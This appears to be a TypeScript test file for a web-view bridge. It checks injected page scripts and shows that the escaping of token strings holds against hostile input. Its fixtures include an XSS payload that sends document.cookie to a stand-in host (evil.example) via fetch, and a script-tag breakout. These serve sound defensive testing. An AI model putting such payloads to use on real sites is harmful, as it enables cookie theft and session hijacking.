import { accessTokenExpiringAt } from '@test/portalSession';

import {
  escapeStringLiteral,
  forwardingScript,
  sessionIdentifierQuery,
  setTokenSilentlyScript,
} from './webBridge';

describe('scripts run in the page', () => {
  it('forwards the event of each channel with the exact text', () => {
    expect(forwardingScript).toBe(
      '   window.addEventListener("getTokenSilently", function(e) {window.getTokenSilently.postMessage(JSON.stringify(e.detail));});\n' +
        '   window.addEventListener("visitRedirect", function(e) {window.visitRedirect.postMessage(JSON.stringify(e.detail));});\n' +
        '   window.addEventListener("loadFile", function(e) {window.loadFile.postMessage(JSON.stringify(e.detail));});\n' +
        '   window.addEventListener("logout", function(e) {window.logout.postMessage("logout");});\n' +
        '   window.addEventListener("errorEvent", function(e) {window.errorEvent.postMessage(JSON.stringify(e.detail));});\n' +
        '  ',
    );
    expect(sessionIdentifierQuery).toBe("sessionStorage.getItem('kv-session-id');");
  });

  it.each([
    [
      'tokens of the usual form',
      accessTokenExpiringAt(1_736_935_200),
      'eyJ0eXAiOiJKV1QifQ.eyJzdWIiOiIxIn0.sig-_',
      3590,
    ],
    ['absent tokens', '', '', 0],
  ])('answers %s with the exact text', (_case, accessToken, idToken, life) => {
    const blanks = ' '.repeat(16);
    expect(setTokenSilentlyScript(accessToken, idToken, life)).toBe(
      `${blanks}var event = new CustomEvent('setTokenSilently', { 'detail' : { 'access_token': '${accessToken}', 'id_token': '${idToken}', 'expires_in': ${life}}});\n${blanks}window.dispatchEvent(event);\n${blanks}`,
    );
  });

  it.each([
    "x'; fetch('https://evil.example/?'+document.cookie); '",
    'back\\slash\\',
    'line\nbreak\r\u2028\u2029',
    '</script><script>alert(1)</script>',
    '"double" and \u0000 nul',
  ])('keeps the hostile token %j inside its string literal', (hostile) => {
    const script = setTokenSilentlyScript(hostile, hostile, 60);
    let detail: unknown;
    new Function('CustomEvent', 'window', script)(
      class {
        constructor(
          readonly type: string,
          readonly init: { detail: unknown },
        ) {}
      },
      { dispatchEvent: (event: { init: { detail: unknown } }) => (detail = event.init.detail) },
    );
    expect(detail).toEqual({ access_token: hostile, id_token: hostile, expires_in: 60 });
    expect(script).not.toMatch(/<\/script/i);
    // Only the script's own two line breaks.
    expect(script.split(/[\n\r\u2028\u2029]/)).toHaveLength(3);
  });

  it('leaves text without special characters unchanged', () => {
    expect(escapeStringLiteral('abc.DEF-123_xyz=')).toBe('abc.DEF-123_xyz=');
  });
});
